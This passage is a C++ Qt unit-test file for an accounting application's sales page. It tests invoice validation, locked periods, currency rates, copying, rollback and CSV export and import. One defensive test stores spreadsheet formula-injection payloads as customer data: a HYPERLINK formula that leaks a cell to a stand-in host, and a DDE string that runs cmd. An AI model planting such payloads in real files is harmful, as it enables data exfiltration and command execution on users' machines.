        {"no description", [](InvoiceDialog& d) { LineGridDriver(d).description_input(1)->clear(); }, "Missing Description",
         "Line 2 is missing a description. Please fill in all line items."},
        {"rows 2 and 4 without code",
         [](InvoiceDialog& d) {
             LineGridDriver(d).nominal_code_combo(1)->setCurrentIndex(0);
             LineGridDriver(d).nominal_code_combo(3)->setCurrentIndex(0);
         },
         "Missing Nominal Codes",
         "Lines 2, 4 are missing nominal codes. Please select a nominal code for all line items."},
        {"closing date",
         [](InvoiceDialog& d) {
             // The closing date itself is locked, not just the days before it. The due date is set
             // after it and lies past the invoice date, so the date order check passes and the
             // period check is what refuses.
             retype(Dialogs::invoice_date_input(d), "31122024");
             retype(Dialogs::due_date_input(d), "31012025");
         },
         "Period Locked",
         "Invoice date falls in a locked period.\n\nTransactions dated on or before the year-end closing date cannot "
         "be created or modified.\nPlease use a date after the year-end closing."},
    };
    // Taken once before the loop and compared once after it, so a write by any of the cases is
    // caught.
    const QString before = testing_support::dump_database(db());
    for (const Case& c : cases) {
        ui.clear();
        // Captures by reference, as the case and the script outlive the dialog, which runs within
        // the call below.
        when_dialog_opens<InvoiceDialog>([&](InvoiceDialog& dialog) {
            // Four complete lines, so that a case can leave out a code on the second and the
            // fourth while the others stay valid.
            const QVector<TypedLine> lines(4, {SalesBook::sales(), QStringLiteral("Work"), "1", "10"});
            fill(dialog, gbp, QStringLiteral("01032025"), lines);
            c.prepare(dialog);
            // Read after the case has done its work, so that the check below compares with what
            // the user last typed, including the case that changes the date.
            const QString typed_date = Dialogs::invoice_date_input(dialog)->text();
            click(LineGridDriver::ok_button(dialog));
            // A refusal leaves the dialog open with its input, so the user can correct the one
            // thing that is wrong.
            EXPECT_TRUE(dialog.isVisible()) << c.name;
            EXPECT_EQ(Dialogs::invoice_date_input(dialog)->text(), typed_date) << c.name;
        });
        page->show_add_invoice_dialog();
        // Exactly one message: a dialog that went on checking after its first refusal would show a
        // second. The assertion also protects the first() calls that follow.
        ASSERT_EQ(ui.messages().size(), 1) << c.name << ui.transcript().toStdString();
        EXPECT_EQ(ui.messages().first().kind, Kind::Warning) << c.name;
        EXPECT_EQ(ui.messages().first().title, c.title) << c.name;
        EXPECT_EQ(ui.messages().first().text, c.message) << c.name;
    }
    EXPECT_EQ(testing_support::dump_database(db()), before);
}

TEST_F(SalesPageTest, ANewInvoiceIsSavedAsADraftWithItsActivityRow)
{
    // The number is proposed and cannot be edited, one empty line is ready and the totals are in
    // their opening form. These are checked before anything is typed.
    when_dialog_opens<InvoiceDialog>([&](InvoiceDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Add Invoice"));
        EXPECT_EQ(Dialogs::invoice_number_input(dialog)->text(), QStringLiteral("INV-00001"));
        EXPECT_TRUE(Dialogs::invoice_number_input(dialog)->isReadOnly());
        EXPECT_EQ(LineGridDriver::lines_table(dialog)->rowCount(), 1);
        EXPECT_EQ(LineGridDriver::total_label(dialog)->text(), QStringLiteral("Subtotal: £0.00 | Total: £0.00"));
        // The second line is given no account here, so that its code can be typed by hand in the
        // next step.
        fill(dialog, gbp, QStringLiteral("01032025"),
             {{SalesBook::sales(), "Consulting", "2", "10"}, {QString(), "Travel", "1", "5"}});
        // A code typed without picking an entry counts.
        retype(LineGridDriver(dialog).nominal_code_combo(1)->lineEdit(), QStringLiteral("1100"));
        // 2 x 10 makes 20.00 for the first line, and the second adds 1 x 5 for a total of 25.00.
        EXPECT_EQ(LineGridDriver(dialog).line_total_label(0)->text(), QStringLiteral("£20.00"));
        EXPECT_EQ(LineGridDriver::total_label(dialog)->text(), QStringLiteral("Total: £25.00"));
        click(LineGridDriver::ok_button(dialog));
        EXPECT_FALSE(dialog.isVisible());
    });

    page->show_add_invoice_dialog();

    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice saved!")))
        << ui.transcript().toStdString();
    const Records invoices = db().query(QStringLiteral("SELECT * FROM sales_invoices"));
    ASSERT_EQ(invoices.size(), 1);
    const Record invoice = invoices.first();
    EXPECT_EQ(invoice.value(QStringLiteral("status")).toString(), QStringLiteral("Draft"));
    // Nobody typed a due date: 31 March is 30 days after the invoice date of 1 March, as proposed
    // by the dialog.
    EXPECT_EQ(invoice.value(QStringLiteral("due_date")).toString(), QStringLiteral("2025-03-31"));
    EXPECT_DOUBLE_EQ(invoice.value(QStringLiteral("total")).toDouble(), 25.0);
    // Ordered by id, so the lines come back in the order they were saved and index 1 is the one
    // whose code was typed.
    const Records lines = db().query(QStringLiteral("SELECT account_code FROM sales_invoice_lines ORDER BY id"));
    ASSERT_EQ(lines.size(), 2);
    EXPECT_EQ(lines.at(1).value(QStringLiteral("account_code")).toString(), QStringLiteral("1100"));
    const Records log = page->get_document_activity_log(QStringLiteral("invoice"),
                                                        invoice.value(QStringLiteral("id")).toLongLong());
    ASSERT_EQ(log.size(), 1);
    EXPECT_EQ(log.first().value(QStringLiteral("activity_type")).toString(), QStringLiteral("Invoice Created"));
    // The page was built without a main window and no one has signed in, so the entry falls back
    // to "System".
    EXPECT_EQ(log.first().value(QStringLiteral("user_name")).toString(), QStringLiteral("System"));
}

TEST_F(SalesPageTest, ChangingTheInvoiceDateMovesTheDueDate)
{
    when_dialog_opens<InvoiceDialog>([](InvoiceDialog& dialog) {
        // The due date typed next is a deliberate choice of the user, and a later change of the
        // invoice date still replaces it: 15 March plus 30 days is 14 April, not 20 March.
        retype(Dialogs::invoice_date_input(dialog), QStringLiteral("01032025"));
        retype(Dialogs::due_date_input(dialog), QStringLiteral("20032025"));
        retype(Dialogs::invoice_date_input(dialog), QStringLiteral("15032025"));
        EXPECT_EQ(Dialogs::due_date_input(dialog)->text(), QStringLiteral("14/04/2025"));
        // An incomplete date leaves the due date alone.
        retype(Dialogs::invoice_date_input(dialog), QStringLiteral("1503"));
        EXPECT_EQ(Dialogs::due_date_input(dialog)->text(), QStringLiteral("14/04/2025"));
    });
    page->show_add_invoice_dialog();
}

TEST_F(SalesPageTest, AnItemIsPricedInTheCustomersCurrencyAtTheDaysRate)
{
    // The item costs 100 in the home currency and has an account and a description of its own,
    // which the line takes over. The second item has no account.
    book.add_item(QStringLiteral("P1"), QStringLiteral("Widget"), QStringLiteral("Product"), 100.0,
                  SalesBook::other_income(), QStringLiteral("Blue widget"));
    book.add_item(QStringLiteral("S1"), QStringLiteral("Support"), QStringLiteral("Service"), 40.0, QString());
    // The service quotes dollars per pound, 1.25, while the dialog shows pounds per dollar: 1 /
    // 1.25 = 0.8000. Requests for another address or another day get an empty response.
    rates = std::make_shared<FakeHttpsClient>([](const HttpsRequest& request) {
        if (request.url.endsWith(QStringLiteral("/history/GBP/") + today_text()))
            return FakeHttpsClient::answer(200, "{\"rates\":{\"USD\":1.25}}");
        return HttpsResponse();
    });
    // Assigning the member above does not change the client that is already installed, so the new
    // one is installed here for the rest of the test.
    ScopedHttpsClient answering(rates);

    when_dialog_opens<InvoiceDialog>([&](InvoiceDialog& dialog) {
        QComboBox* items = LineGridDriver(dialog).item_combo(0);
        // The prompt and the two items. An ASSERT inside a handler returns from the handler only;
        // the test itself goes on after the dialog.
        ASSERT_EQ(items->count(), 3);
        EXPECT_EQ(items->itemText(1), QStringLiteral("PROD: P1 - Widget (£100.00)"));
        EXPECT_EQ(items->itemText(2), QStringLiteral("SERV: S1 - Support (£40.00)"));

        // The customer is chosen before the item, so the price is converted on the way in: 100 /
        // 0.8 = 125 dollars.
        Dialogs::customer_combo(dialog)->setCurrentIndex(Dialogs::customer_combo(dialog)->findData(QVariant(usd)));
        EXPECT_EQ(Dialogs::currency_label(dialog)->text(), QStringLiteral("Currency: USD"));
        EXPECT_EQ(Dialogs::exchange_rate_label(dialog)->text(), QStringLiteral("Exchange Rate: 0.8000 (USD to GBP)"));
        items->setCurrentIndex(1);
        EXPECT_DOUBLE_EQ(LineGridDriver(dialog).unit_price_input(0)->value(), 125.0);
        EXPECT_EQ(LineGridDriver(dialog).unit_price_input(0)->text(), QStringLiteral("$ 125.00"));
        EXPECT_EQ(LineGridDriver(dialog).description_input(0)->text(), QStringLiteral("Blue widget"));
        EXPECT_EQ(LineGridDriver(dialog).nominal_code_combo(0)->currentData().toString(), SalesBook::other_income());
        EXPECT_EQ(LineGridDriver(dialog).line_total_label(0)->text(), QStringLiteral("$125.00"));

        // The line still refers to its item, so changing the customer prices it again from 100
        // pounds instead of keeping the 125.
        Dialogs::customer_combo(dialog)->setCurrentIndex(Dialogs::customer_combo(dialog)->findData(QVariant(gbp)));
        EXPECT_DOUBLE_EQ(LineGridDriver(dialog).unit_price_input(0)->value(), 100.0);
        EXPECT_EQ(LineGridDriver(dialog).unit_price_input(0)->text(), QStringLiteral("£ 100.00"));
        EXPECT_EQ(Dialogs::exchange_rate_label(dialog)->text(), QStringLiteral("Exchange Rate: 1.0000"));

        // Going back to the prompt clears the account that came with the item but keeps the
        // description.
        items->setCurrentIndex(0);
        EXPECT_EQ(LineGridDriver(dialog).nominal_code_combo(0)->currentIndex(), 0);
        EXPECT_EQ(LineGridDriver(dialog).description_input(0)->text(), QStringLiteral("Blue widget"));
    });
    page->show_add_invoice_dialog();
    // The rate was needed for the label and for the price, yet one request went out.
    EXPECT_EQ(rates->requests().size(), 1) << "the day's rate is fetched once and then stored";
}

TEST_F(SalesPageTest, WhileRatesCannotBeFetchedTheInvoiceSaysWhichStoredRateIsUsed)
{
    const QDate today = QDate::currentDate();
    // A rate ten days old is the only one the book has for dollars, so it is the one the notice
    // must name, with its date and age.
    book.add_rate(QStringLiteral("USD"), today.addDays(-10).toString(Qt::ISODate), 0.8);
    // The state of the notice lives outside this fixture and outlasts a test. It is reset here so
    // that an earlier test cannot influence this one, and again at the end for the tests that
    // follow.
    rate_fetch_notice::note_success();
    // Starts before the fetch so that the message of the failed attempt is captured.
    testing_support::ConsoleCapture console;
    // The start-up's fetch of the day's rates, refused as when offline.
    ExchangeRateService(book.shared()).update_rates_for_date();

    when_dialog_opens<InvoiceDialog>([&](InvoiceDialog& dialog) {
        EXPECT_TRUE(Dialogs::rate_notice_label(dialog)->isHidden()) << "the home currency needs no rate";
        Dialogs::customer_combo(dialog)->setCurrentIndex(Dialogs::customer_combo(dialog)->findData(QVariant(usd)));
        EXPECT_FALSE(Dialogs::rate_notice_label(dialog)->isHidden());
        EXPECT_EQ(Dialogs::rate_notice_label(dialog)->text(),
                  QStringLiteral("Exchange rates could not be fetched: the stored USD rate 0.8000 of %1 (10 days old) is "
                                 "used.")
                      .arg(today.addDays(-10).toString(QStringLiteral("dd/MM/yyyy"))));
        // Returning to a customer in the home currency has to take the notice away again.
        Dialogs::customer_combo(dialog)->setCurrentIndex(Dialogs::customer_combo(dialog)->findData(QVariant(gbp)));
        EXPECT_TRUE(Dialogs::rate_notice_label(dialog)->isHidden());
        dialog.reject();
    });
    page->show_add_invoice_dialog();
    // Opening the dialog and changing the customer twice must not repeat the message: one failure
    // is reported once.
    EXPECT_EQ(console.text().count(QStringLiteral("Exchange rates could not be fetched")), 1) << console.text().toStdString();
    rate_fetch_notice::note_success();
}

TEST_F(SalesPageTest, EachDeleteButtonRemovesItsOwnRow)
{
    when_dialog_opens<InvoiceDialog>([](InvoiceDialog& dialog) {
        // Three lines labelled by their text, so what is left after a deletion tells which one was
        // removed.
        click(LineGridDriver::add_line_btn(dialog));
        click(LineGridDriver::add_line_btn(dialog));
        for (int row = 0; row < 3; ++row)
            QTest::keyClicks(LineGridDriver(dialog).description_input(row), QStringLiteral("row %1").arg(row + 1));
        // Removing the first row shifts the others up. The buttons of the remaining rows were
        // created at other positions than the ones they now hold.
        click(LineGridDriver(dialog).delete_button(0));
        ASSERT_EQ(LineGridDriver::lines_table(dialog)->rowCount(), 2);
        EXPECT_EQ(LineGridDriver(dialog).description_input(0)->text(), QStringLiteral("row 2"));
        EXPECT_EQ(LineGridDriver(dialog).description_input(1)->text(), QStringLiteral("row 3"));
        click(LineGridDriver::add_line_btn(dialog));
        QTest::keyClicks(LineGridDriver(dialog).description_input(2), QStringLiteral("row 4"));
        // This button belongs to "row 3", which was created as the third row and is now the
        // second. If it acted on its original position it would take "row 4" instead.
        click(LineGridDriver(dialog).delete_button(1));
        ASSERT_EQ(LineGridDriver::lines_table(dialog)->rowCount(), 2);
        EXPECT_EQ(LineGridDriver(dialog).description_input(0)->text(), QStringLiteral("row 2"));
        EXPECT_EQ(LineGridDriver(dialog).description_input(1)->text(), QStringLiteral("row 4"));
    });
    page->show_add_invoice_dialog();
}

TEST_F(SalesPageTest, EditingAnInvoicedInvoiceRepostsTheNewTotal)
{
    const qint64 id = book.add_invoice(QStringLiteral("INV-00001"), gbp, QStringLiteral("2025-03-01"),
                                       {{SalesBook::sales(), 1, 100.0, QStringLiteral("Design")}},
                                       QStringLiteral("GBP"), 1.0, QStringLiteral("Invoiced"));
    // Creating an invoice in the test book writes the invoice alone, whatever its status. Its
    // journal is written here so that the edit has a posting to replace.
    sales::write_invoice_journal(db(), id, 1.0);
    const Record invoice = book.invoice(id);
    when_dialog_opens<InvoiceDialog>([](InvoiceDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Edit Invoice"));
        EXPECT_EQ(Dialogs::invoice_number_input(dialog)->text(), QStringLiteral("INV-00001"));
        EXPECT_FALSE(Dialogs::invoice_number_input(dialog)->isEnabled());
        EXPECT_EQ(Dialogs::invoice_date_input(dialog)->text(), QStringLiteral("01/03/2025"));
        EXPECT_EQ(Dialogs::due_date_input(dialog)->text(), QStringLiteral("31/03/2025"));
        ASSERT_EQ(LineGridDriver::lines_table(dialog)->rowCount(), 1);
        EXPECT_EQ(LineGridDriver(dialog).description_input(0)->text(), QStringLiteral("Design"));
        EXPECT_EQ(LineGridDriver::total_label(dialog)->text(), QStringLiteral("Total: £100.00"));
        // 150 in place of 100 is the only change, so any difference in the journal comes from the
        // new price.
        retype(LineGridDriver(dialog).unit_price_input(0), QStringLiteral("150"));
        click(LineGridDriver::ok_button(dialog));
    });

    page->show_add_invoice_dialog(invoice);

    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice saved!")));
    const Records lines = book.journal_lines(QStringLiteral("INV-00001"));
    // One debit and one credit of the full amount. Two further lines would mean that the old
    // posting was still there beside the new one.
    ASSERT_EQ(lines.size(), 2);
    EXPECT_DOUBLE_EQ(lines.at(0).value(QStringLiteral("debit")).toDouble(), 150.0);
    EXPECT_DOUBLE_EQ(lines.at(1).value(QStringLiteral("credit")).toDouble(), 150.0);
    // The journal is replaced rather than corrected by a second one, so the count stays at one.
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00001")), 1);
    // The log lists the newest entry first, so the edit is at the front.
    EXPECT_EQ(page->get_document_activity_log(QStringLiteral("invoice"), id).first().value("activity_type"),
              QStringLiteral("Invoice Updated"));
}

TEST_F(SalesPageTest, APostedInvoiceInAClosedPeriodDoesNotOpen)
{
    const qint64 id = book.add_invoice(QStringLiteral("INV-00001"), gbp, QStringLiteral("2024-12-01"),
                                       {{SalesBook::sales(), 1, 100.0}}, QStringLiteral("GBP"), 1.0,
                                       QStringLiteral("Invoiced"));
    // Being posted is part of the refusal: the message speaks of a posted invoice, and the status
    // alone does not give it a journal here.
    sales::write_invoice_journal(db(), id, 1.0);
    book.close_year(QStringLiteral("2024-12-31"));

    // No dialog handler is registered, because the refusal comes instead of the dialog.
    page->show_add_invoice_dialog(book.invoice(id));

    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Period Locked"), QStringLiteral("Invoice INV-00001 is posted")));
}

TEST_F(SalesPageTest, AnInactiveCustomersInvoiceOpensWithoutCustomer)
{
    // The final argument makes the customer inactive, and the dialog's combo does not offer
    // inactive customers.
    const qint64 gone =
        book.add_customer(QStringLiteral("OLD"), QStringLiteral("Old Ltd"), QStringLiteral("GBP"), false);
    const qint64 id = book.add_invoice(QStringLiteral("INV-00001"), gone, QStringLiteral("2025-03-01"),
                                       {{SalesBook::sales(), 1, 100.0}});
    when_dialog_opens<InvoiceDialog>([&](InvoiceDialog& dialog) {
        // Since the invoice's own customer is not in the list, the combo rests on its prompt.
        // Saving as it stands is refused, so the invoice cannot quietly lose its customer.
        EXPECT_EQ(Dialogs::customer_combo(dialog)->currentIndex(), 0);
        EXPECT_EQ(Dialogs::customer_combo(dialog)->currentText(), QStringLiteral("-- Select Customer --"));
        click(LineGridDriver::ok_button(dialog));
        EXPECT_TRUE(dialog.isVisible());
        Dialogs::customer_combo(dialog)->setCurrentIndex(Dialogs::customer_combo(dialog)->findData(QVariant(gbp)));
        click(LineGridDriver::ok_button(dialog));
        EXPECT_FALSE(dialog.isVisible());
    });
    page->show_add_invoice_dialog(book.invoice(id));
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Error"), QStringLiteral("Please select a customer")));
    // The customer picked in the dialog has replaced the inactive one on the same invoice.
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("customer_id")).toLongLong(), gbp);
}

TEST_F(SalesPageTest, ACopyOpensWithTheNextNumberAndItsLinesAndSavesANewDraft)
{
    book.add_item(QStringLiteral("P1"), QStringLiteral("Widget"), QStringLiteral("Product"), 100.0, SalesBook::sales());
    // The trailing 1 ties the first line to the item added above. The second line has no item, so
    // the copy is checked with both kinds.
    const qint64 source = book.add_invoice(QStringLiteral("INV-00001"), gbp, QStringLiteral("2025-03-01"),
                                           {{SalesBook::sales(), 2, 10.0, QStringLiteral("Widgets"), 1},
                                            {SalesBook::other_income(), 1, 5.0, QStringLiteral("Postage")}},
                                           QStringLiteral("GBP"), 1.0, QStringLiteral("Invoiced"));
    when_dialog_opens<InvoiceDialog>([](InvoiceDialog& dialog) {
        // The title is that of an edit although a new invoice is being made: the copy is handed to
        // the dialog as a record to fill in from.
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Edit Invoice"));
        EXPECT_EQ(Dialogs::invoice_number_input(dialog)->text(), QStringLiteral("INV-00002"));
        EXPECT_FALSE(Dialogs::invoice_number_input(dialog)->isEnabled());
        // The copy is dated today. The source's date of 1 March 2025 is not carried over.
        EXPECT_EQ(Dialogs::invoice_date_input(dialog)->text(),
                  QDate::currentDate().toString(QStringLiteral("dd/MM/yyyy")));
        ASSERT_EQ(LineGridDriver::lines_table(dialog)->rowCount(), 2);
        EXPECT_EQ(LineGridDriver(dialog).item_combo(0)->currentIndex(), 1);
        EXPECT_EQ(LineGridDriver(dialog).description_input(0)->text(), QStringLiteral("Widgets"));
        // The item costs 100 but the source line was sold at 10. Selecting the item while the copy
        // is filled in must not price the line afresh.
        EXPECT_DOUBLE_EQ(LineGridDriver(dialog).unit_price_input(0)->value(), 10.0);
        EXPECT_DOUBLE_EQ(LineGridDriver(dialog).quantity_input(0)->value(), 2.0);
        EXPECT_EQ(LineGridDriver(dialog).nominal_code_combo(1)->currentData().toString(), SalesBook::other_income());
        click(LineGridDriver::ok_button(dialog));
    });
    page->copy_invoice(book.invoice(source));

    // The total is 2 x 10 + 5 = 25. The copy is a draft with no journal, and the source keeps its
    // status.
    const Records copies =
        db().query(QStringLiteral("SELECT * FROM sales_invoices WHERE invoice_number = 'INV-00002'"));
    ASSERT_EQ(copies.size(), 1);
    EXPECT_EQ(copies.first().value(QStringLiteral("status")).toString(), QStringLiteral("Draft"));
    EXPECT_DOUBLE_EQ(copies.first().value(QStringLiteral("total")).toDouble(), 25.0);
    EXPECT_EQ(book.invoice(source).value(QStringLiteral("status")).toString(), QStringLiteral("Invoiced"));
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00002")), 0);
}

TEST_F(SalesPageTest, AFailedLineWriteKeepsTheDialogOpenAndStoresNothing)
{
    // The database itself refuses the second line. By then the first line has been accepted, so
    // the test shows that a save is undone as a whole and not just stopped.
    db().execute(QStringLiteral("CREATE TRIGGER fail_line BEFORE INSERT ON sales_invoice_lines WHEN NEW.description = "
                                "'Travel' BEGIN SELECT RAISE(ABORT, 'disk full'); END"));
    // Taken with the trigger already in place, so that the trigger does not count as a difference.
    const QString before = testing_support::dump_database(db());
    when_dialog_opens<InvoiceDialog>([&](InvoiceDialog& dialog) {
        fill(dialog, gbp, QStringLiteral("01032025"),
             {{SalesBook::sales(), "Consulting", "2", "10"}, {SalesBook::sales(), "Travel", "1", "5"}});
        click(LineGridDriver::ok_button(dialog));
        EXPECT_TRUE(dialog.isVisible());
        EXPECT_EQ(LineGridDriver(dialog).description_input(1)->text(), QStringLiteral("Travel"));
    });

    page->show_add_invoice_dialog();

    // The message names the line by its position counted from 1, which lets the user find it in
    // the grid that is still open.
    EXPECT_TRUE(ui.saw(Kind::Critical, QStringLiteral("Error"), QStringLiteral("Error saving line 2:\n")))
        << ui.transcript().toStdString();
    EXPECT_FALSE(ui.saw(Kind::Information, QStringLiteral("Success")));
    EXPECT_EQ(testing_support::dump_database(db()), before);
}

// ---- Marking as sent -------------------------------------------------------------------------

TEST_F(SalesPageTest, TheToolbarExportsTheTickedInvoicesAndImportsThemBack)
{
    // 2 x 50 gives the total of 100 that has to come back from the file.
    const qint64 first = book.add_invoice(QStringLiteral("INV-00001"), gbp, QStringLiteral("2025-03-01"),
                                          {{SalesBook::sales(), 2, 50}});
    book.add_invoice(QStringLiteral("INV-00002"), usd, QStringLiteral("2025-03-02"), {{SalesBook::sales(), 1, 10}},
                     QStringLiteral("USD"));
    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("invoices.csv"));
    // Hides the fixture's script of the same name: the answers queued and the messages read below
    // are this object's.
    ScriptedUserInteraction ui;
    // Export and import work on the current tab, so the tab is chosen before either is called.
    drive(*page).tabs()->setCurrentIndex(1);

    // Nothing is ticked yet. The message appears before a file is asked for, and no path has been
    // queued at this point.
    page->export_csv();
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Export CSV"),
                       QStringLiteral("Please select one or more invoices to export.")));
    // The set of ticked ids can be filled directly. The dollar invoice is left out, which is why
    // one invoice is imported later.
    page->invoices_tab().selected_invoices = {first};
    ui.choose_save_path(file);
    page->export_csv();

    // The lines go before the invoice they refer to, so that no line is left pointing at a missing
    // invoice in between. With both gone, the row found later must come from the file.
    db().execute(QStringLiteral("DELETE FROM sales_invoice_lines WHERE invoice_id = ?"), {first});
    db().execute(QStringLiteral("DELETE FROM sales_invoices WHERE id = ?"), {first});
    ui.choose_open_path(file);
    page->import_csv();
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Import Complete"), QStringLiteral("Imported 1 invoice(s).")))
        << ui.transcript().toStdString();
    const Records back = db().query(QStringLiteral("SELECT * FROM sales_invoices WHERE invoice_number = 'INV-00001'"));
    ASSERT_EQ(back.size(), 1);
    EXPECT_EQ(back.first().value("total").toDouble(), 100.0);
    // The file cannot depend on ids alone surviving: the invoice was deleted, and the imported one
    // has to be joined to the existing customer again.
    EXPECT_EQ(back.first().value("customer_id").toLongLong(), gbp);

    // Archives has no import of its own, so the request ends in a message that lists the tabs
    // which have one.
    drive(*page).tabs()->setCurrentIndex(4);
    ui.choose_open_path(file);
    page->import_csv();
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Import CSV"),
                       QStringLiteral("Import CSV is available on Customers, Invoices, Estimates, or Credit Notes tabs.")));
    page->download_sample_csv();
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Sample CSV")));
    // An answer left in the queue would mean that a question the test expected was never asked.
    EXPECT_EQ(ui.unused_answers(), 0);
}

// Names a spreadsheet would run as formulas go out behind a "'" and come back as they were.
TEST_F(SalesPageTest, FormulaLikeCustomerTextSurvivesTheExportAndImportAsText)
{
    // The three texts begin with "=", "@" and "+", characters at which spreadsheet programs start
    // reading a cell as a formula. The phone number shows that ordinary data is affected too.
    const QString name = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")");
    const QString contact = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
    const QString phone = QStringLiteral("+44 20 7946 0000");
    // Bound as parameters, since the texts contain both kinds of quotes.
    db().execute(QStringLiteral("INSERT INTO customers (code, name, contact_name, phone) VALUES ('FX1', ?, ?, ?)"),
                 {name, contact, phone});
    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("customers.csv"));
    ScriptedUserInteraction ui;
    drive(*page).tabs()->setCurrentIndex(0);
    ui.choose_save_path(file);
    page->export_csv();

    QFile written(file);
    ASSERT_TRUE(written.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(written.readAll());
    // The name contains double quotes, so its field is quoted in the file and the apostrophe
    // stands inside the quotes. The contact and the phone need no quoting, and there it follows
    // the comma directly.
    EXPECT_TRUE(text.contains(QStringLiteral("\"'=HYPERLINK("))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral(",'@SUM(1+1)"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral(",'+44 20 7946 0000,"))) << text.toStdString();

    // The customer is removed so that the row found after the import was read from the file.
    db().execute(QStringLiteral("DELETE FROM customers WHERE code = 'FX1'"));
    ui.choose_open_path(file);
    page->import_csv();
    const Records back = db().query(QStringLiteral("SELECT * FROM customers WHERE code = 'FX1'"));
    ASSERT_EQ(back.size(), 1) << ui.transcript().toStdString();
    // The apostrophe belongs to the file format and not to the data: the import takes it off, and
    // the three texts equal the originals.
    EXPECT_EQ(back.first().value("name").toString(), name);
    EXPECT_EQ(back.first().value("contact_name").toString(), contact);
    EXPECT_EQ(back.first().value("phone").toString(), phone);
}

TEST_F(SalesPageTest, MarkingOneInvoiceAsSentAsksThenPosts)
{
    const qint64 id = book.add_invoice(QStringLiteral("INV-00001"), gbp, QStringLiteral("2025-03-01"),
                                       {{SalesBook::sales(), 1, 100.0}});
    // The record is given its date in the form the user sees, 01/03/2025, instead of the stored
    // 2025-03-01. Another test passes the stored form, so marking has to cope with either.
    Record shown = book.invoice(id);
    shown[QStringLiteral("invoice_date")] = QStringLiteral("01/03/2025");

    // No is tried first on the same invoice, which must still be a draft for the second round.
    ui.answer_no();
    page->mark_invoice_as_sent(shown);
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    EXPECT_EQ(ui.calls_of(Kind::Question).first().text,
              QStringLiteral("Mark invoice INV-00001 as sent?\n\nThis will change the status from 'Draft' to "
                             "'Invoiced' and create journal entries."));
    // The default is Yes here, in contrast to the deletions, whose default is No.
    EXPECT_EQ(ui.calls_of(Kind::Question).first().default_answer, UserInteraction::Answer::Yes);
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("status")).toString(), QStringLiteral("Draft"));

    ui.clear();
    ui.answer_yes();
    page->mark_invoice_as_sent(shown);
    EXPECT_TRUE(
        ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice INV-00001 marked as sent!")));
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("status")).toString(), QStringLiteral("Invoiced"));
    // Marking as sent is what posts: the journal appears together with the new status.
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00001")), 1);
}

TEST_F(SalesPageTest, ADraftInAClosedPeriodIsNotMarkedAsSent)
{
    // Dated on the closing date itself, the last day that is locked.
    const qint64 id = book.add_invoice(QStringLiteral("INV-00001"), gbp, QStringLiteral("2024-12-31"),
                                       {{SalesBook::sales(), 1, 100.0}});
    book.close_year(QStringLiteral("2024-12-31"));
    // Taken after the year is closed, so that the closing does not count as a change.
    const QString before = testing_support::dump_database(db());

    page->mark_invoice_as_sent(book.invoice(id));

    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Locked period"),
                       QStringLiteral("Invoice date (31/12/2024) falls in a locked period (year-end closed).")));
    EXPECT_EQ(testing_support::dump_database(db()), before);
}

TEST_F(SalesPageTest, BulkMarkingMarksOnlyTheDraftsOrNothingWhenOneIsLocked)
{
    QSet<qint64> ticked;
    // Invoices 2 and 4 are drafts and the other three are already "Invoiced", so a tick alone does
    // not decide what gets marked.
    for (int i = 1; i <= 5; ++i) {
        const QString status = (i == 2 || i == 4) ? QStringLiteral("Draft") : QStringLiteral("Invoiced");
        ticked << book.add_invoice(QStringLiteral("INV-0000%1").arg(i), gbp, QStringLiteral("2025-03-0%1").arg(i),
                                   {{SalesBook::sales(), 1, 10.0 * i}}, QStringLiteral("GBP"), 1.0, status);
    }
    page->invoices_tab().selected_invoices = ticked;
    ui.answer_yes();

    // Choosing the action runs it.
    drive(page->invoices_tab()).bulk_action_combo()->setCurrentIndex(3);

    // Five are ticked, but the question and the result speak of the two drafts.
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    EXPECT_TRUE(
        ui.calls_of(Kind::Question).first().text.startsWith(QStringLiteral("Mark 2 selected invoice(s) as sent?")));
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("2 invoice(s) marked as sent.")));
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00002")), 1);
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00004")), 1);
    EXPECT_EQ(db().query(QStringLiteral("SELECT COUNT(*) AS n FROM sales_invoices WHERE status = 'Invoiced'"))
                  .first()
                  .value(QStringLiteral("n"))
                  .toInt(),
              5);
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00001")), 1) << "the reloaded list posts what \"Invoiced\" lacks";
    EXPECT_TRUE(page->invoices_tab().selected_invoices.isEmpty());
    // The combo goes back to its first entry so that the same action can be chosen again.
    // Selecting an entry that is already current would emit no signal.
    EXPECT_EQ(drive(page->invoices_tab()).bulk_action_combo()->currentIndex(), 0);
    EXPECT_TRUE(drive(page->invoices_tab()).bulk_action_combo()->isHidden());

    // Two drafts again, one of them in a closed period: none is marked.
    ui.clear();
    // Dated before the closing date that is set next, while the other new draft is dated after it.
